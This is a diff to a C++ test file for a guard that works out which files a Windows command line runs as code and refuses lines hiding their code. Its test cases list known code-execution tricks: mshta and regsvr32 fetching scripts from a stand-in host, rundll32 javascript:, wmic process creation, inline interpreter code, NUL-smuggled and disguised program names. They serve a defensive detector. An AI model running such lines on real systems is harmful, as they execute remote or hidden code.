@@ -99,8 +99,9 @@ TEST(CommandFilesTest, NamesEveryFileALineRunsAsCode) {
 }
 
 TEST(CommandFilesTest, RefusesLinesWhoseCodeCannotBeSeen) {
+  using namespace std::string_view_literals;
   const struct {
-    const char* line;
+    std::string_view line;
     const char* why;
   } cases[] = {
       // Inline code given to an interpreter.
@@ -141,6 +142,7 @@ TEST(CommandFilesTest, RefusesLinesWhoseCodeCannotBeSeen) {
       {R"(%TEMP%\probe.exe)", "variables"},
       {R"(C:\ops\probe.exe "%USERPROFILE%")", "variables"},
       {"C:\\ops\\probe.exe\nC:\\Users\\u\\own.exe", "more than one line"},
+      {"C:\\ops\\a.exe\0C:\\Users\\u\\own.exe"sv, "NUL"},
       {R"(C:\ops/probe.exe)", "program's name"},
       {R"(cmd /c "C:\ops\r.bat" "a b")", "program's name"},
       {"", "nothing to run"},
@@ -149,6 +151,154 @@ TEST(CommandFilesTest, RefusesLinesWhoseCodeCannotBeSeen) {
     SCOPED_TRACE(c.line);
     EXPECT_THAT(FilesOfCommand(c.line).unseen, HasSubstr(c.why));
   }
+}
+
+// The programs that load or run a file named in their arguments: these lines used to
+// pass with only the program looked at, whatever the file and whoever could make it.
+TEST(CommandFilesTest, NamesTheFileAProgramIsGivenToRun) {
+  const struct {
+    const char* line;
+    std::vector<std::string> files;
+  } cases[] = {
+      // A library: up to its comma, with the ".dll" LoadLibrary adds to a bare name.
+      {R"(rundll32 C:\x\x.dll,Main)", {"rundll32", R"(=C:\x\x.dll)"}},
+      {R"(RunDll32.EXE "C:\o ps\x.dll",Main a b)", {"RunDll32.EXE", R"(=C:\o ps\x.dll)"}},
+      {R"(rundll32 C:\x\x,Main)", {"rundll32", R"(=C:\x\x.dll)"}},
+      {R"(rundll32 C:\x.y\x.,Main)", {"rundll32", R"(=C:\x.y\x)"}},
+      {R"(regsvr32 /s C:\ops\a.dll C:\ops\b)",
+       {"regsvr32", R"(=C:\ops\a.dll)", R"(=C:\ops\b.dll)"}},
+      {R"(regsvr32 /s /i:x C:\ops\a.dll)", {"regsvr32", R"(=C:\ops\a.dll)"}},
+      {R"(mshta C:\x\x.hta)", {"mshta", R"(=C:\x\x.hta)"}},
+      // A package, its patches, in any of msiexec's spellings.
+      {R"(msiexec /i C:\x\x.msi /qn /l*v C:\logs\i.log REBOOT=ReallySuppress)",
+       {"msiexec", R"(=C:\x\x.msi)"}},
+      {R"(msiexec -PACKAGE C:\x\x.msi)", {"msiexec", R"(=C:\x\x.msi)"}},
+      {R"(msiexec /fa C:\x\x.msi)", {"msiexec", R"(=C:\x\x.msi)"}},
+      {R"(msiexec /x C:\x\x.msi /forcerestart)", {"msiexec", R"(=C:\x\x.msi)"}},
+      {R"(msiexec /update C:\x\a.msp;C:\x\b.msp /qn)",
+       {"msiexec", R"(=C:\x\a.msp)", R"(=C:\x\b.msp)"}},
+      {R"(regasm /codebase C:\ops\a.dll)", {"regasm", R"(=C:\ops\a.dll)"}},
+      {R"(installutil /LogFile= C:\ops\a.exe)", {"installutil", R"(=C:\ops\a.exe)"}},
+      // conhost runs a program line of its own, followed as any other.
+      {R"(conhost --headless rundll32 C:\x\x.dll,Main)", {"conhost", "rundll32", R"(=C:\x\x.dll)"}},
+      {R"(conhost.exe --width 80 -- cmd /c C:\ops\r.bat)",
+       {"conhost.exe", "cmd", R"(C:\ops\r.bat)"}},
+      // Interpreters, as python: their options, then the script.
+      {R"(node --no-warnings --max-old-space-size=64 C:\ops\c.js --fast)",
+       {"node", R"(=C:\ops\c.js)"}},
+      {R"(node -- C:\ops\-e.js)", {"node", R"(=C:\ops\-e.js)"}},
+      {R"(perl -wT C:\ops\c.pl)", {"perl", R"(=C:\ops\c.pl)"}},
+      {R"(perl -i.bak -0777 -lw C:\ops\c.pl)", {"perl", R"(=C:\ops\c.pl)"}},
+      {R"(ruby -w -E UTF-8 C:\ops\c.rb)", {"ruby", R"(=C:\ops\c.rb)"}},
+      {R"(php -n -d display_errors=1 -f C:\ops\c.php -- -x)", {"php", R"(=C:\ops\c.php)"}},
+      {R"(php C:\ops\c.php)", {"php", R"(=C:\ops\c.php)"}},
+      {R"(java -Xmx64m -cp C:\ops\lib -jar C:\ops\app.jar -e x)", {"java", R"(=C:\ops\app.jar)"}},
+      {R"(javaw --source 21 C:\ops\Check.java)", {"javaw", R"(=C:\ops\Check.java)"}},
+      {R"(dotnet C:\ops\check.dll run)", {"dotnet", R"(=C:\ops\check.dll)"}},
+      {R"(dotnet exec --roll-forward Major C:\ops\check.dll)", {"dotnet", R"(=C:\ops\check.dll)"}},
+      // What runs nothing of its own stays a program only.
+      {R"(wmic os get FreePhysicalMemory)", {"wmic"}},
+      {R"(schtasks /query /tn Backup)", {"schtasks"}},
+      {R"(forfiles /p C:\logs /m *.log /d -30)", {"forfiles"}},
+      {R"(C:\ops\rundll32helper.exe C:\Users\u\x.dll)", {R"(C:\ops\rundll32helper.exe)"}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.line);
+    const CommandFiles files = FilesOfCommand(c.line);
+    EXPECT_EQ(files.unseen, "");
+    EXPECT_THAT(Files(files), ElementsAreArray(c.files));
+  }
+}
+
+TEST(CommandFilesTest, RefusesProgramsGivenCodeTheGuardCannotSee) {
+  const struct {
+    const char* line;
+    const char* why;
+  } cases[] = {
+      // Windows's programs that run code written in the line, or found elsewhere.
+      {R"(mshta vbscript:Execute("CreateObject(""WScript.Shell"").Run ""x""")", "vbscript:"},
+      {R"(mshta http://example.invalid/x.hta)", "http:"},
+      {R"(mshta)", "no application"},
+      {R"(rundll32 javascript:\..\mshtml,RunHTMLApplication)", "javascript:"},
+      {R"(rundll32)", "no library"},
+      {R"(regsvr32 /s /n /i:http://example.invalid/x.sct scrobj.dll)", "scriptlet"},
+      {R"(regsvr32 /u /i:C:\x.sct C:\Windows\System32\SCROBJ)", "scriptlet"},
+      {R"(regsvr32 /s)", "no library"},
+      {R"(msiexec /x {00000000-0000-0000-0000-000000000000})", "installed product"},
+      {R"(msiexec /i C:\x\x.msi TRANSFORMS=C:\Users\u\x.mst)", "TRANSFORMS"},
+      {R"(msiexec /jm C:\x\x.msi /t C:\Users\u\x.mst)", "transform"},
+      {R"(msiexec /i http://example.invalid/x.msi)", "http:"},
+      {R"(msiexec /qn)", "no package"},
+      {R"(msiexec /i)", "no package"},
+      {R"(msiexec /i /i C:\x\x.msi)", "no package"},
+      {R"(wmic process call create "C:\Users\u\x.exe")", "call"},
+      {R"(wmic os get /format:"http://example.invalid/x.xsl")", "/format"},
+      {R"(wmic)", "input"},
+      {R"(forfiles /p C:\logs /c "cmd /c C:\Users\u\x.bat")", "forfiles /c"},
+      {R"(schtasks /Create /tn x /tr C:\Users\u\x.exe /sc once /st 00:00)", "schedules"},
+      {R"(schtasks /run /tn x)", "schedules"},
+      {R"(wsl -e /tmp/x.sh)", "Linux"},
+      {R"(conhost)", "no command"},
+      {R"(conhost --headless powershell -Command Get-Process)", "inline"},
+      {R"(conhost --unknown C:\x\x.exe)", "--unknown"},
+      // Interpreters given code inline, or told to load it from where it is found.
+      {R"x(node -e "require('child_process')")x", "-e"},
+      {R"(node -r C:\Users\u\x.js C:\ops\c.js)", "-r"},
+      {R"(node --inspect=0.0.0.0:9229 C:\ops\c.js)", "--inspect"},
+      {R"(node --title C:\ops\c.js C:\Users\u\x.js)", "--title"},
+      {R"(node)", "no script"},
+      {R"(perl -ne "print" C:\ops\c.pl)", "-e"},
+      {R"(perl -MIO::Socket C:\ops\c.pl)", "-M"},
+      {R"(perl -I C:\Users\u C:\ops\c.pl)", "-I"},
+      {R"(ruby -rsocket C:\ops\c.rb)", "-r"},
+      {R"(ruby -we "puts 1")", "-e"},
+      {R"(php -r "system('x');")", "-r"},
+      {R"(php -d auto_prepend_file=C:\Users\u\x.php C:\ops\c.php)", "auto_prepend_file"},
+      {R"(php -- C:\ops\c.php)", "no script"},
+      {R"(php -x C:\ops\c.php)", "-x"},
+      {R"(java -cp C:\ops\lib Check)", "class Check"},
+      {R"(java -javaagent:C:\Users\u\a.jar -jar C:\ops\app.jar)", "-javaagent"},
+      {R"(java --module-path C:\Users\u --add-modules x -jar C:\ops\app.jar)", "--module-path"},
+      {R"(java @C:\Users\u\args.txt)", "args.txt"},
+      {R"(dotnet run --project C:\ops\check.csproj)", "dotnet run"},
+      {R"(dotnet --additionalprobingpath C:\Users\u C:\ops\check.dll)", "additionalprobingpath"},
+      {R"(dotnet)", "no program"},
+      // A name that hides which program it is.
+      {R"(C:\Windows\System32\WindowsPowerShell\v1.0\POWERS~1.EXE -c Get-Process)", "short name"},
+      {R"(pwsh "")", "empty"},
+      {R"("""")", "empty"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.line);
+    EXPECT_THAT(FilesOfCommand(c.line).unseen, HasSubstr(c.why));
+  }
+}
+
+// Windows reads "rundll32.exe." and "...::$DATA" as rundll32, and any case of a name
+// as the same: each is checked as the program it is, not as some other program.
+TEST(CommandFilesTest, KnowsAProgramHoweverItsNameIsWritten) {
+  for (const char* program :
+       {"rundll32", "RUNDLL32", "rundll32.exe", "rundll32.EXE.", "rundll32. ",
+        R"(C:\Windows\System32\rundll32.exe)", R"(C:\Windows\System32\rundll32.exe::$DATA)"}) {
+    SCOPED_TRACE(program);
+    const CommandFiles files = FilesOfCommand(std::string(program) + R"( C:\x\x.dll,Main)");
+    EXPECT_EQ(files.unseen, "");
+    ASSERT_EQ(files.files.size(), 2u);
+    EXPECT_EQ(files.files[1].path, R"(C:\x\x.dll)");
+  }
+}
+
+// However a line nests programs, it is read in bounded time and stack: past a depth
+// it is refused rather than followed.
+TEST(CommandFilesTest, RefusesLinesNestedBeyondADepth) {
+  std::string nested;
+  for (int i = 0; i < 1000; ++i) nested += "cmd /c ";
+  nested += R"(C:\ops\r.bat)";
+  EXPECT_THAT(FilesOfCommand(nested).unseen, HasSubstr("one within another"));
+  std::string conhosts;
+  for (int i = 0; i < 1000; ++i) conhosts += "conhost ";
+  EXPECT_THAT(FilesOfCommand(conhosts + "x.exe").unseen, HasSubstr("one within another"));
+  EXPECT_EQ(FilesOfCommand(R"(cmd /c cmd /c cmd /c C:\ops\r.bat)").unseen, "");
 }
 
 TEST(CommandFilesTest, FullPathsNeedNoCurrentFolder) {
